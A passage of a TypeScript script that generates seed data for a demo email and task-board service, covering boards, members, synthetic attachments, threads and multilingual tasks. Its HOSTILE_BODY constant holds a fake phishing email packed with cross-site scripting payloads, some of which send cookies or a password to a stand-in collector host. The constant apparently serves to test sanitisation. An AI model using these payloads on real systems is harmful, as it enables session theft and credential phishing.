/**
 * Writes local-service/seed/default.json, the demo data of the local service:
 *   npx tsx local-service/scripts/generate_default_seed.ts
 * The data is generated from fixed lists with a seeded random sequence, so every run writes the
 * same file. Times are placeholders relative to the moment the service loads the seed.
 */
import { writeFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import { deflateSync } from 'node:zlib';
import { snippetOf } from '../src/content/snippet';

/**
 * Cards, threads and comments are built as loose records, so the compiler checks the spec types
 * below but not the spelling of the field names that end up in the JSON.
 */
type Json = Record<string, unknown>;

/**
 * Resolved against this script's own location, so the output path does not depend on the directory
 * the command is run from.
 */
const OUTPUT = fileURLToPath(new URL('../seed/default.json', import.meta.url));

/**
 * Shared by every random choice and id in this script. Each draw advances it, so adding, removing
 * or reordering a draw changes all ids and picks that come after it, and the regenerated file then
 * differs in many places.
 */
let randomState = 20_240_509;
/**
 * Returns a number from 0 up to but not including 1. It mixes a 32-bit counter with
 * multiplications and shifts, so the sequence depends on nothing but the starting state;
 * Math.random would give different data on each run.
 */
function random(): number {
  // The shift by zero wraps the sum to an unsigned 32-bit value, which keeps the state an exact
  // integer however many draws are made.
  randomState = (randomState + 0x6d2b79f5) >>> 0;
  let t = randomState;
  t = Math.imul(t ^ (t >>> 15), t | 1);
  t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
  // The bit operations yield a signed number; the shift by zero makes it unsigned before the
  // division by 2^32. The largest result therefore stays just below 1, which pick relies on to
  // keep its index inside the array.
  return ((t ^ (t >>> 14)) >>> 0) / 4_294_967_296;
}
/**
 * Uses one draw. With 8 items a draw of 0.99 gives floor(7.92) = 7, the last index. The list must
 * not be empty, or the result is undefined despite the declared type.
 */
const pick = <T>(items: readonly T[]): T => items[Math.floor(random() * items.length)];
/**
 * Uses one draw whatever the outcome. A share of 0.15 is true for about 15 of 100 calls.
 */
const chance = (share: number): boolean => random() < share;

/**
 * Holds the ids of threads and messages and the ones that draft ids are cut from, so all of them
 * are compared with each other.
 */
const usedIds = new Set<string>();
/** A Gmail-like 16-digit hex id that is no part of another id (the app matches ids by containment). */
function hexId(): string {
  // Repeats until an id passes. Each attempt costs 14 draws, so a rejected candidate also shifts
  // the rest of the random sequence.
  for (;;) {
    const id = `18${Array.from({ length: 14 }, () => Math.floor(random() * 16).toString(16)).join('')}`;
    // Checked in both directions because either id could contain the other. As all ids made here
    // have 16 characters, this comes down to equality today; it would matter once lengths differ.
    if (![...usedIds].some((other) => other.includes(id) || id.includes(other))) {
      usedIds.add(id);
      return id;
    }
  }
}

/**
 * Builds placeholder text, not a time: 90 gives {{now-90m:ms}}, and with 'iso' it gives
 * {{now-90m}}. The minus sign is fixed, so the argument has to be zero or positive.
 */
const minutesAgo = (minutes: number, format: 'ms' | 'iso' = 'ms'): string =>
  `{{now-${minutes}m${format === 'ms' ? ':ms' : ''}}}`;
/**
 * Takes minutes from now, negative for a date already past. The sign is written separately from
 * the absolute value: 300 gives {{now+300m:local}} and -180 gives {{now-180m:local}}.
 */
const dueIn = (minutes: number): string => `{{now${minutes < 0 ? '-' : '+'}${Math.abs(minutes)}m:local}}`;
/**
 * Encodes the UTF-8 bytes, so accented letters, Japanese text and emoji in task names survive the
 * round trip.
 */
const base64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64');

// ---------------------------------------------------------------- people

const MARA = 'mara@orvo-demo.test';
const TEO = 'teo@orvo-demo.test';
const LINA = 'lina@orvo-demo.test';
const SUPPORT = 'support@orvo-demo.test';
/**
 * Display names by address. SUPPORT has no entry, so code that looks up a name here must be given
 * one of the three members.
 */
const NAMES: Record<string, string> = { [MARA]: 'Mara Okafor', [TEO]: 'Teo Brandt', [LINA]: 'Lina Sørvik' };
/**
 * Builds a From value from NAMES. Messages sent as SUPPORT write their header out by hand because
 * the lookup would yield undefined.
 */
const header = (email: string): string => `${NAMES[email]} <${email}>`;

/**
 * Addressed by position all through the script, so append new entries at the end: inserting one
 * changes the senders of existing cards, and a different length also changes the modulo cycles in
 * the loops. The entries mix plain names, a quoted name and a bare address, and the helpers that
 * take names or addresses out of them must cope with all three forms.
 */
const CORRESPONDENTS = [
  'Nadia Fernsby <nadia@lumen-freight.test>',
  'Quentin Ashdale <q.ashdale@brightmoor-bank.test>',
  'Priya Venkataram <priya@kestrel-studio.test>',
  'Élodie Marchetti <elodie@atelier-marchetti.test>',
  'Hiro Tanabe <hiro@tanabe-works.test>',
  '"CloudNest Billing" <billing@cloudnest-hosting.test>',
  'Ravi Oduya <ravi@oduya-consulting.test>',
  'Greta Holm <greta.holm@nordlys-travel.test>',
  'noreply@parcelpoint.test',
  'Samir Haddad <samir@haddad-legal.test>',
  'Fiona Quill <fiona@quillpress.test>',
  'Bartek Nowicki <bartek@nowicki-print.test>',
];

// ---------------------------------------------------------------- boards

interface ColumnSpec {
  /**
   * Cards point to their column through this value, which commonCardFields copies into columnId.
   */
  labelId: string;
  labelName: string;
}

/**
 * Numbers the columns from 0 in list order, and the specs use the same numbers. For board 201 with
 * prefix Support, the first name becomes Label_201_0 with the label name Support-0#New. Reordering
 * the names therefore moves existing cards to other columns.
 */
const columns = (boardId: number, prefix: string, names: string[]): ColumnSpec[] =>
  names.map((name, index) => ({
    labelId: `Label_${boardId}_${index}`,
    labelName: `${prefix}-${index}#${name}`,
  }));

/**
 * The address must be a key of NAMES. Members without such an entry, like the group address and
 * the open invitation on the support board, are written out as literals instead.
 */
const member = (email: string, isOwner: boolean, authorized: 0 | 1): Json => ({
  Name: NAMES[email],
  IsOwner: isOwner,
  UserEmail: email,
  IsAuthorizedToSendEmail: authorized,
  IsGoogleGroupEmail: false,
});

/**
 * The keys are the board names used in the specs, and the values go into the seed unchanged.
 * BoardOwnerEmail doubles as the default owner of an email card, and a card may use only LabelIds
 * listed on its own board. Board ids also occur in links inside message bodies, so change both
 * together.
 */
const BOARDS = {
  mara: {
    BoardId: 101,
    BoardName: 'Mara Okafor',
    BoardOwnerEmail: MARA,
    IsPrimary: '1',
    ReplyAsEmail: '',
    ContributorEmails: '',
    Columns: columns(101, 'Inbox', ['Inbox', 'To do', 'Waiting', 'Done']),
    Labels: [
      { LabelId: 11, Name: 'Finance', Color: '3' },
      { LabelId: 12, Name: 'Travel', Color: '5' },
      { LabelId: 13, Name: 'Follow up', Color: '0' },
      { LabelId: 14, Name: 'Personal', Color: '2' },
    ],
    Members: [member(MARA, true, 1)],
  },
  teo: {
    BoardId: 102,
    BoardName: 'Teo Brandt',
    BoardOwnerEmail: TEO,
    IsPrimary: '1',
    ReplyAsEmail: '',
    ContributorEmails: '',
    Columns: columns(102, 'Inbox', ['Inbox', 'Today', 'Later', 'Done']),
    Labels: [
      { LabelId: 21, Name: 'Suppliers', Color: '4' },
      { LabelId: 22, Name: 'Hiring', Color: '6' },
    ],
    Members: [member(TEO, true, 1)],
  },
  lina: {
    BoardId: 103,
    BoardName: 'Lina Sørvik',
    BoardOwnerEmail: LINA,
    IsPrimary: '1',
    ReplyAsEmail: '',
    ContributorEmails: '',
    Columns: columns(103, 'Inbox', ['Inbox', 'Reading', 'Replies due', 'Archive box', 'Done']),
    Labels: [
      { LabelId: 31, Name: 'Press', Color: '1' },
      { LabelId: 32, Name: 'Design', Color: '6' },
    ],
    Members: [member(LINA, true, 1)],
  },
  support: {
    BoardId: 201,
    BoardName: 'Customer Support',
    BoardOwnerEmail: MARA,
    ReplyAsEmail: SUPPORT,
    ContributorEmails: `${TEO},${LINA}`,
    Columns: columns(201, 'Support', ['New', 'In progress', 'Waiting on customer', 'Escalated', 'Resolved']),
    Labels: [
      { LabelId: 41, Name: 'Urgent', Color: '0' },
      { LabelId: 42, Name: 'Billing', Color: '3' },
      { LabelId: 43, Name: 'Bug', Color: '5' },
      { LabelId: 44, Name: 'Feature request', Color: '6' },
      { LabelId: 45, Name: 'VIP', Color: '1' },
    ],
    Members: [
      member(MARA, true, 1),
      member(TEO, false, 1),
      member(LINA, false, 0),
      {
        Name: 'Support team',
        IsOwner: false,
        UserEmail: SUPPORT,
        IsAuthorizedToSendEmail: 1,
        IsGoogleGroupEmail: true,
      },
      {
        IsOwner: false,
        InviteEmail: 'jonas@orvo-demo.test',
        IsAuthorizedToSendEmail: 0,
        IsGoogleGroupEmail: false,
      },
    ],
  },
  launch: {
    BoardId: 202,
    BoardName: 'Launch Planning',
    BoardOwnerEmail: TEO,
    ReplyAsEmail: '',
    ContributorEmails: `${MARA},${LINA}`,
    Columns: columns(202, 'Launch', ['Ideas', 'This week', 'Review', 'Shipped']),
    Labels: [
      { LabelId: 51, Name: 'Marketing', Color: '2' },
      { LabelId: 52, Name: 'Website', Color: '3' },
      { LabelId: 53, Name: 'Blocked', Color: '0' },
    ],
    Members: [member(TEO, true, 1), member(MARA, false, 1), member(LINA, false, 1)],
  },
};

/**
 * Derived from BOARDS, so a board added there can be used in specs at once and a misspelled key
 * fails type checking.
 */
type BoardKey = keyof typeof BOARDS;

// ---------------------------------------------------------------- attachments

function crc32(bytes: Buffer): number {
  // The checksum PNG requires starts with all bits set and is inverted at the end.
  let crc = ~0;
  for (const byte of bytes) {
    crc ^= byte;
    // Handles one bit per pass. When the low bit is 1, its negation is a mask of all ones and the
    // polynomial is mixed in; when it is 0, the mask is 0 and the step is a plain shift.
    for (let bit = 0; bit < 8; bit += 1) crc = (crc >>> 1) ^ (0xedb88320 & -(crc & 1));
  }
  // The inversion binds tighter than the shift, which then makes the result unsigned.
  // writeUInt32BE throws on a negative number, so the shift is needed.
  return ~crc >>> 0;
}

/** A small PNG of colour stripes, made here so that the demo ships no foreign image. */
function stripesPng(width: number, height: number): Buffer {
  const palette = [
    [208, 21, 26],
    [242, 186, 46],
    [63, 165, 90],
    [74, 138, 239],
  ];
  // Collects the raw image bytes row by row before compression. A 64 by 24 image gives 24 * (1 +
  // 64 * 3) = 4632 bytes.
  const rows: number[] = [];
  for (let y = 0; y < height; y += 1) {
    // PNG expects a filter type byte ahead of the pixels of each row; 0 means unfiltered. Without
    // it a decoder would read the first colour value as the filter.
    rows.push(0);
    // Maps the column to one of four equal stripes. At width 64, x = 15 gives floor(0.94) = 0 and
    // x = 16 gives 1; x / width stays below 1, so the index stays within the palette.
    for (let x = 0; x < width; x += 1) rows.push(...palette[Math.floor((x / width) * palette.length)]);
  }
  // Wraps data as a PNG chunk: length, type, data, checksum. The length counts the data alone,
  // while the checksum covers type and data, hence the separate body buffer.
  const chunk = (type: string, data: Buffer): Buffer => {
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(body));
    return Buffer.concat([length, body, crc]);
  };
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(width, 0);
  ihdr.writeUInt32BE(height, 4);
  // Completes the image header after width and height: 8 bits per channel, RGB colour, standard
  // compression and filtering, no interlacing. It has to agree with the three bytes per pixel
  // pushed above.
  ihdr.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', deflateSync(Buffer.from(rows))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

/** A one-page PDF with a line of text. */
function textPdf(line: string): Buffer {
  // Parentheses delimit a PDF string and the backslash escapes inside it, so they are dropped from
  // the line instead of being escaped. The text starts one inch from the left edge and one inch
  // below the top of the 792-point page.
  const stream = `BT /F1 18 Tf 72 720 Td (${line.replace(/[()\\]/g, '')}) Tj ET`;
  // An object's number is its position plus one, and references such as 3 0 R are written by hand.
  // Inserting or moving an entry means renumbering them and the root reference in the trailer.
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let pdf = '%PDF-1.4\n';
  // Appends each object and notes where it began, so the order of the two statements matters.
  // String length serves as byte offset, which holds because the file is written with one byte per
  // character.
  const offsets = objects.map((object, index) => {
    const offset = pdf.length;
    pdf += `${index + 1} 0 obj\n${object}\nendobj\n`;
    return offset;
  });
  const xref = pdf.length;
  // The cross-reference table has one more entry than there are objects, because entry 0 is the
  // head of the list of free objects.
  pdf += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  // The format demands entries of exactly 20 bytes, which explains the padding to ten digits and
  // the space before the line break. An offset of 9 becomes 0000000009.
  pdf += offsets.map((offset) => `${String(offset).padStart(10, '0')} 00000 n \n`).join('');
  // startxref gives the offset of the table, so it has to be measured before the table is
  // appended.
  pdf += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  // Latin-1 writes one byte per character and so keeps the recorded offsets right; UTF-8 would
  // move them as soon as a line held an accented letter.
  return Buffer.from(pdf, 'latin1');
}

interface AttachmentSpec {
  filename: string;
  mimeType: string;
  /**
   * Raw bytes; email turns them into base64 when it builds the thread.
   */
  data: Buffer;
}

const pdf = (filename: string, line: string): AttachmentSpec => ({
  filename,
  mimeType: 'application/pdf',
  data: textPdf(line),
});
/**
 * The image is the same for every file name, so only the name tells these attachments apart.
 */
const png = (filename: string): AttachmentSpec => ({
  filename,
  mimeType: 'image/png',
  data: stripesPng(64, 24),
});
const text = (filename: string, mimeType: string, content: string): AttachmentSpec => ({
  filename,
  mimeType,
  data: Buffer.from(content, 'utf8'),
});

// ---------------------------------------------------------------- threads and cards

interface MessageSpec {
  /**
   * A complete header value, with or without a display name; signature can take the same string.
   */
  from: string;
  to: string[];
  cc?: string[];
  subject: string;
  /**
   * Age of the message when the seed is loaded. Threads list their messages from oldest to newest,
   * so the values fall along the array, and quotes depends on that order.
   */
  minutesAgo: number;
  html: string;
  attachments?: AttachmentSpec[];
  /** Quotes the message before it as a reply or a forward does; the service derives the quotation. */
  quotes?: 'reply' | 'forward';
}

interface EmailSpec {
  board: BoardKey;
  /**
   * Zero-based index into the Columns of the board. An index past the end makes commonCardFields
   * throw.
   */
  column: number;
  /**
   * Falls back to the BoardOwnerEmail of the board, and is used for both the thread and its card.
   */
  owner?: string;
  /**
   * Leaving it out means read; only an explicit false marks the card unread.
   */
  read?: boolean;
  title?: string;
  /**
   * 0 is a real value here; leaving the field out stores -1.
   */
  color?: number;
  assignees?: string[];
  labels?: number[];
  /**
   * Minutes from load time, negative when overdue: -26 * 60 is 26 hours ago.
   */
  due?: number;
  note?: string;
  draft?: boolean;
  /**
   * The group alias, shared by the cards that belong together, and the card's order within it.
   */
  group?: [string, number];
  archived?: boolean;
  messages: MessageSpec[];
  checklist?: [string, boolean][];
  /**
   * Author, text, age in minutes, and optionally a map from each mention in the text to an
   * address.
   */
  comments?: [string, string, number, Record<string, string>?][];
}

interface TaskSpec {
  board: BoardKey;
  column: number;
  /**
   * Required, unlike in EmailSpec, because task has no fallback to the board owner.
   */
  owner: string;
  name: string;
  minutesAgo: number;
  read?: boolean;
  color?: number;
  assignees?: string[];
  labels?: number[];
  due?: number;
  note?: string;
  checklist?: [string, boolean][];
  comments?: [string, string, number, Record<string, string>?][];
}

/**
 * These four collections are filled as side effects of email and task and written out at the very
 * end, so every card has to be created before the seed is saved. Cards and threads keep the order
 * of the calls.
 */
const cards: Json[] = [];
const threads: Json[] = [];
/**
 * Keyed by card id, as is comments. Emails use their 16-digit thread id and tasks their 7-digit
 * number as text, so the two kinds cannot collide.
 */
const checklists: Record<string, Json[]> = {};
const comments: Record<string, Json[]> = {};
/**
 * These counters hand out ids in call order, so inserting a card renumbers the entries created
 * after it.
 */
let nextEntityLabelId = 9001;
let nextChecklistId = 7001;
let nextCommentId = 5001;
let nextTaskId = 4_100_001;

/**
 * Returns the fields that emails and tasks share, and also files the checklist and comments under
 * the id. Because it appends entries and uses up counters, call it exactly once per card. An
 * optional field without a value is left out of the record; only color gets a default.
 */
function commonCardFields(spec: EmailSpec | TaskSpec, id: string): Json {
  const board = BOARDS[spec.board];
  const record: Json = {
    boardId: board.BoardId,
    columnId: board.Columns[spec.column].labelId,
    color: spec.color ?? -1,
  };
  // Stored as a JSON string inside the record, not as an array, so the output holds it encoded
  // twice.
  if (spec.assignees) record.assignees = JSON.stringify(spec.assignees);
  if (spec.labels) {
    // Copies name and colour from the board's label and gives each use on a card its own
    // EntityLabelId. A LabelId from another board stops the run, so a bad spec cannot end up in
    // the seed.
    record.customLabel = spec.labels.map((labelId) => {
      const label = board.Labels.find((candidate) => candidate.LabelId === labelId);
      if (!label) throw new Error(`No label ${labelId} on ${spec.board}`);
      return { Id: labelId, Name: label.Name, Color: label.Color, EntityLabelId: nextEntityLabelId++ };
    });
  }
  // Compared with undefined so that a due time of 0, meaning right now, would still be kept.
  if (spec.due !== undefined) record.DueDate = { date: dueIn(spec.due) };
  if (spec.note) record.note = spec.note;
  if (spec.checklist) {
    // Positions count down from the length: three items get 3, 2 and 1, so the first item listed
    // has the highest position.
    checklists[id] = spec.checklist.map(([name, done], index) => ({
      CheckListId: nextChecklistId++,
      CheckListName: name,
      IsCompleted: done ? '1' : '0',
      Position: spec.checklist!.length - index,
    }));
  }
  if (spec.comments) {
    comments[id] = spec.comments.map(([author, body, ago, mentions]) => ({
      CommentId: nextCommentId++,
      Comment: body,
      UserEmail: author,
      CreatedAt: minutesAgo(ago, 'iso'),
      Mentions: mentions ?? {},
    }));
  }
  return record;
}

/**
 * Creates a thread and the card that shows it, joined by one id, and returns that id. The argument
 * is evaluated before the body runs, so random picks inside a spec are drawn ahead of the ids made
 * here.
 */
function email(spec: EmailSpec): string {
  const id = hexId();
  const owner = spec.owner ?? BOARDS[spec.board].BoardOwnerEmail;
  threads.push({
    id,
    emailOwner: owner,
    messages: spec.messages.map((message) => {
      const messageId = hexId();
      // Cc is added only when there is someone to name; an empty list, as catalogueRound passes
      // for its early rounds, leaves no blank header behind.
      const headers = [
        { name: 'From', value: message.from },
        { name: 'To', value: message.to.join(', ') },
        ...(message.cc?.length ? [{ name: 'Cc', value: message.cc.join(', ') }] : []),
        { name: 'Subject', value: message.subject },
      ];
      return {
        id: messageId,
        threadId: id,
        internalDate: minutesAgo(message.minutesAgo),
        snippet: snippetOf(message.html, 160),
        labelIds: ['INBOX'],
        payload: { headers },
        messageData: message.html,
        ...(message.quotes ? { quotes: message.quotes } : {}),
        attachments: (message.attachments ?? []).map((attachment, index) => ({
          attachmentId: `ANGjdJ${messageId}${index}`,
          filename: attachment.filename,
          mimeType: attachment.mimeType,
          data: attachment.data.toString('base64'),
        })),
      };
    }),
  });
  // The card repeats the thread's id and owner, which is how the two records stay linked.
  const record: Json = {
    id,
    threadOwnerEmail: owner,
    readUnreadStatus: spec.read === false ? 'unread-mail' : 'read-mail',
    ...commonCardFields(spec, id),
  };
  if (spec.title) record.title = spec.title;
  // Drops the fixed 18 from a fresh id, leaving 14 digits after r-. This draw comes after the
  // message ids, so turning on draft for one card changes the ids of all later emails.
  if (spec.draft) record.draftId = `r-${hexId().slice(2)}`;
  // Assigns both values by destructuring: ['group-lisbon', 0] sets groupAlias to the text and
  // groupOrder to 0.
  if (spec.group) [record.groupAlias, record.groupOrder] = spec.group;
  if (spec.archived) record.state = 'archived';
  cards.push(record);
  return id;
}

/**
 * Tasks get a card but no thread. Unlike email cards they store the read state as 0 or 1 and the
 * name in base64.
 */
function task(spec: TaskSpec): string {
  // Kept as text because it is also the key for checklists and comments; the card itself stores
  // the number.
  const id = String(nextTaskId++);
  cards.push({
    taskId: Number(id),
    taskName: base64(spec.name),
    timestamp: minutesAgo(spec.minutesAgo, 'iso'),
    threadOwnerEmail: spec.owner,
    readUnreadStatus: spec.read === false ? 0 : 1,
    ...commonCardFields(spec, id),
  });
  return id;
}

// ---------------------------------------------------------------- bodies

const signature = (from: string): string => {
  // Cuts the address off and removes quotes, so a quoted display name is left bare. A value
  // without angle brackets stays whole, and one with an address but no name falls back to the full
  // string.
  const name = from.replace(/<.*$/, '').replace(/"/g, '').trim() || from;
  return `<p>Best regards,<br>${name}</p>`;
};

/**
 * The sentences go in as raw HTML, which lets callers pass links and bold text; a literal & or <
 * has to be escaped by the caller.
 */
const paragraph = (...sentences: string[]): string => `<p>${sentences.join(' ')}</p>`;

/**
 * Collects many ways for mail markup to carry script: javascript: links in mixed case, inline
 * event handlers, script elements, a frame, a form and a CSS url. email copies it into messageData
 * unchanged, so it reaches the reader of the seed as written here. The .invalid hosts belong to a
 * reserved domain that does not resolve.
 */
const HOSTILE_BODY = [
  '<p>Dear customer,</p>',
  '<p>We could not verify your account. <a href="javascript:alert(document.cookie)">Verify now</a> ',
  'or <a href="JaVaScRiPt:fetch(\'https://collector.invalid/\'+document.cookie)">use the backup link</a>.</p>',
  '<script>document.body.innerHTML = "owned"; fetch("https://collector.invalid/steal")</script>',
  '<img src="{{serviceUrl}}/media/missing.png" onerror="alert(\'img onerror\')" alt="status">',
  '<div onclick="alert(\'div onclick\')" onmouseover="alert(1)" style="padding:8px;border:1px solid #d0151a">',
  'Click anywhere in this box to continue.</div>',
  '<iframe src="javascript:alert(\'iframe\')" width="1" height="1"></iframe>',
  '<form action="https://collector.invalid/login" method="post"><input name="password" type="password">',
  '<button type="submit" formaction="javascript:alert(2)">Log in</button></form>',
  '<svg><script>alert("svg")</script></svg>',
  '<p style="background:url(javascript:alert(3))">CloudNest Security Team</p>',
].join('\n');

// ---------------------------------------------------------------- Mara's inbox: featured cards

const invoiceId = email({
  board: 'mara',
  column: 0,
  read: false,
  color: 0,
  labels: [11, 13],
  due: -26 * 60,
  note: 'Brightmoor wants the Q3 balance settled before their audit. Check the credit note from August first.',
  checklist: [
    ['Compare the invoice with the purchase orders', true],
    ['Ask Teo to confirm the August credit note', false],
    ['Schedule the bank transfer', false],
  ],
  comments: [
    [MARA, '@Teo can you confirm the credit note of 1 250 EUR was booked?', 2 * 24 * 60, { '@Teo': TEO }],
    [
      TEO,
      'Booked on 28 August, reference CN-0828. @Mara the rest is open.',
      2 * 24 * 60 - 45,
      { '@Mara': MARA },
    ],
    [MARA, 'Thanks, paying the balance tomorrow morning.', 20 * 60],
  ],
  messages: [
    {
      from: CORRESPONDENTS[1],
      to: [MARA],
      subject: 'Q3 invoice — payment overdue',
      minutesAgo: 5 * 24 * 60,
      html:
        paragraph('Dear Ms Okafor,') +
        paragraph(
          'our records show that invoice <b>BMB-2291</b> of 14 870,00 EUR is now 12 days overdue.',
          'Please find the statement attached.',
        ) +
        '<p><img src="{{serviceUrl}}/media/q3_chart.svg" alt="Open invoices per month" width="420" height="220"></p>' +
        signature(CORRESPONDENTS[1]),
      attachments: [pdf('Statement BMB-2291.pdf', 'Statement BMB-2291: 14 870,00 EUR')],
    },
    {
      from: header(MARA),
      to: ['q.ashdale@brightmoor-bank.test'],
      cc: [TEO],
      subject: 'Re: Q3 invoice — payment overdue',
      minutesAgo: 4 * 24 * 60,
      html:
        paragraph(
          'Hello Quentin,',
          'thank you. We issued a credit note of 1 250 EUR in August; could you check it against the balance?',
        ) + signature(header(MARA)),
    },
    {
      from: CORRESPONDENTS[1],
      to: [MARA],
      cc: [TEO],
      subject: 'Re: Q3 invoice — payment overdue',
      minutesAgo: 26 * 60,
      html:
        paragraph('The credit note is applied; the open amount is <b>13 620,00 EUR</b>.') +
        paragraph(
          'You can also see it in the <a href="https://portal.brightmoor-bank.test/statements">client portal</a>.',
        ) +
        signature(CORRESPONDENTS[1]),
      attachments: [
        pdf('Credit note CN-0828 & statement.pdf', 'Credit note CN-0828'),
        text('open items.csv', 'text/csv', 'invoice,amount\nBMB-2291,13620.00\n'),
      ],
    },
  ],
});

// First of three cards sharing the alias group-lisbon with orders 0, 1 and 2. Keep the alias
// identical and the orders distinct when editing one of them.
email({
  board: 'mara',
  column: 0,
  read: false,
  labels: [12],
  due: 5 * 60,
  group: ['group-lisbon', 0],
  messages: [
    {
      from: CORRESPONDENTS[7],
      to: [MARA],
      subject: 'Your trip to Lisbon is confirmed',
      minutesAgo: 3 * 60,
      html:
        paragraph('Olá Mara!') +
        paragraph('Your trip from 14 to 17 May is confirmed. Check-in closes 24 hours before departure.') +
        '<p><img src="{{serviceUrl}}/media/lisbon.svg" alt="Lisbon" width="480" height="240"></p>' +
        '<ul><li>Flight NL 482, departs 07:40</li><li>Hotel Miradouro, 3 nights</li></ul>' +
        paragraph(
          '<a href="https://nordlys-travel.test/booking/LX-48213">Manage your booking</a> ·',
          '<a href="https://nordlys-travel.test/check-in?ref=LX-48213&lang=en">Online check-in</a>',
        ) +
        signature(CORRESPONDENTS[7]),
      attachments: [pdf('Boarding pass NL482.pdf', 'Boarding pass NL 482'), png('Hotel map.png')],
    },
  ],
});
email({
  board: 'mara',
  column: 0,
  group: ['group-lisbon', 1],
  messages: [
    {
      from: CORRESPONDENTS[7],
      to: [MARA],
      subject: 'Lisbon: your hotel voucher',
      minutesAgo: 2 * 24 * 60,
      html: paragraph('Attached is your voucher for Hotel Miradouro.') + signature(CORRESPONDENTS[7]),
      attachments: [pdf('Voucher Miradouro.pdf', 'Hotel voucher')],
    },
  ],
});
email({
  board: 'mara',
  column: 0,
  group: ['group-lisbon', 2],
  messages: [
    {
      from: CORRESPONDENTS[7],
      to: [MARA],
      subject: 'Lisbon: airport transfer booked',
      minutesAgo: 2 * 24 * 60 + 30,
      html: paragraph('A driver will wait for you at arrivals with a sign.') + signature(CORRESPONDENTS[7]),
    },
  ],
});

email({
  board: 'mara',
  column: 0,
  read: false,
  title: 'Account verification required',
  messages: [
    {
      from: '"CloudNest Security" <security@cloudnest-hosting.test>',
      to: [MARA],
      subject: 'Account verification required',
      minutesAgo: 50,
      html: HOSTILE_BODY,
    },
  ],
});

// The serviceUrl and openLinkPrefix placeholders are written to the seed as they stand. The
// boardId in the link must match the id of the launch board above.
email({
  board: 'mara',
  column: 0,
  color: 6,
  messages: [
    {
      from: CORRESPONDENTS[2],
      to: [MARA, LINA],
      subject: 'Studio walkthrough video',
      minutesAgo: 7 * 60,
      html:
        paragraph('Hi both, here is the walkthrough of the new catalogue layout:') +
        '<iframe src="{{serviceUrl}}/media/walkthrough.html" width="560" height="315" title="Walkthrough"></iframe>' +
        paragraph(
          'The cards for it are on the <a href="{{openLinkPrefix}}?boardId=202">Launch Planning board</a>.',
        ) +
        signature(CORRESPONDENTS[2]),
    },
  ],
});

/**
 * Builds one message of an alternating exchange. Only the studio's rounds carry a proof, the
 * subject gains its Re: from round 2, and LINA is copied from round 5 on. Round 2, for example,
 * comes from MARA and complains about page 4.
 */
const catalogueRound = (round: number, fromMara: boolean, minutes: number): MessageSpec => ({
  from: fromMara ? header(MARA) : CORRESPONDENTS[2],
  to: [fromMara ? 'priya@kestrel-studio.test' : MARA],
  cc: round > 4 ? [LINA] : [],
  subject: round === 1 ? 'Catalogue layout' : 'Re: Catalogue layout',
  minutesAgo: minutes,
  html: paragraph(
    fromMara
      ? `Round ${round}: the grid works, but the captions are still too small on page ${round + 2}.`
      : `Round ${round}: updated proof attached, captions at 9 pt and the cover photo moved up.`,
  ),
  attachments: fromMara ? [] : [png(`Proof round ${round}.png`)],
});
// Makes eight messages nine hours apart. Index 0 is round 1, 72 hours old and from the studio;
// index 7 is round 8, nine hours old and from MARA.
email({
  board: 'mara',
  column: 0,
  read: false,
  labels: [13],
  messages: Array.from({ length: 8 }, (_, index) =>
    catalogueRound(index + 1, index % 2 === 1, (8 - index) * 9 * 60),
  ),
});

// Due in 30 hours plus 3 days, which is 6120 minutes.
task({
  board: 'mara',
  column: 0,
  owner: MARA,
  name: 'Prüfen: Verträge für Q4 ✅',
  minutesAgo: 90,
  read: false,
  due: 30 * 60 + 3 * 24 * 60,
  checklist: [
    ['Rahmenvertrag Lumen Freight', true],
    ['Wartungsvertrag Tanabe Works', false],
  ],
});
task({
  board: 'mara',
  column: 0,
  owner: MARA,
  name: 'Réserver la salle pour l’atelier du 12',
  minutesAgo: 4 * 60,
  color: 1,
});
// The name is stored in base64 like that of any task, while the note goes into the JSON as plain
// text.
task({
  board: 'mara',
  column: 0,
  owner: MARA,
  name: '見積書を送る — Tanabe Works',
  minutesAgo: 26 * 60,
  note: '三部（日本語と英語）',
});
// The spaces around the name are deliberate data: they are encoded along with it, since nothing
// here trims a name.
task({
  board: 'mara',
  column: 0,
  owner: MARA,
  name: '  Ordne die Fotos – Ærø 🏝️  ',
  minutesAgo: 3 * 24 * 60,
  read: false,
});

// ---------------------------------------------------------------- Mara's inbox: the long column

const SUBJECTS = [
  'Delivery window for order',
  'Quarterly numbers',
  'Invitation: supplier day',
  'Your subscription renews soon',
  'Question about the contract',
  'Photos from the fair',
  'Updated price list',
  'Meeting notes',
  'Parcel on its way',
  'Reminder: expense report',
  'New login to your account',
  'Print proofs ready',
  'Agenda for Thursday',
  'Customs documents',
  'Welcome to the beta',
];
/**
 * Drawn from with pick. Changing the number of sentences alters which ones are chosen but not how
 * many draws are used, so the generated ids stay the same.
 */
const SENTENCES = [
  'Could you have a look before Friday?',
  'The numbers are in the attached sheet.',
  'Let me know if the date works for your team.',
  'We moved the pickup to the morning slot.',
  'Nothing urgent, just keeping you in the loop.',
  'The proofs look great, two small fixes on page 4.',
  'Please confirm the delivery address.',
  'I will be out of office next week; Ravi covers for me.',
];

const fillerCount = 124;
// Fills the first column with cards that grow older by one hour per index, from 6 hours up to 129
// hours.
for (let index = 0; index < fillerCount; index += 1) {
  // Turns indexes 5, 22, 39 and so on up to 107 into tasks: 7 of the 124 entries, leaving 117
  // emails.
  if (index % 17 === 5) {
    task({
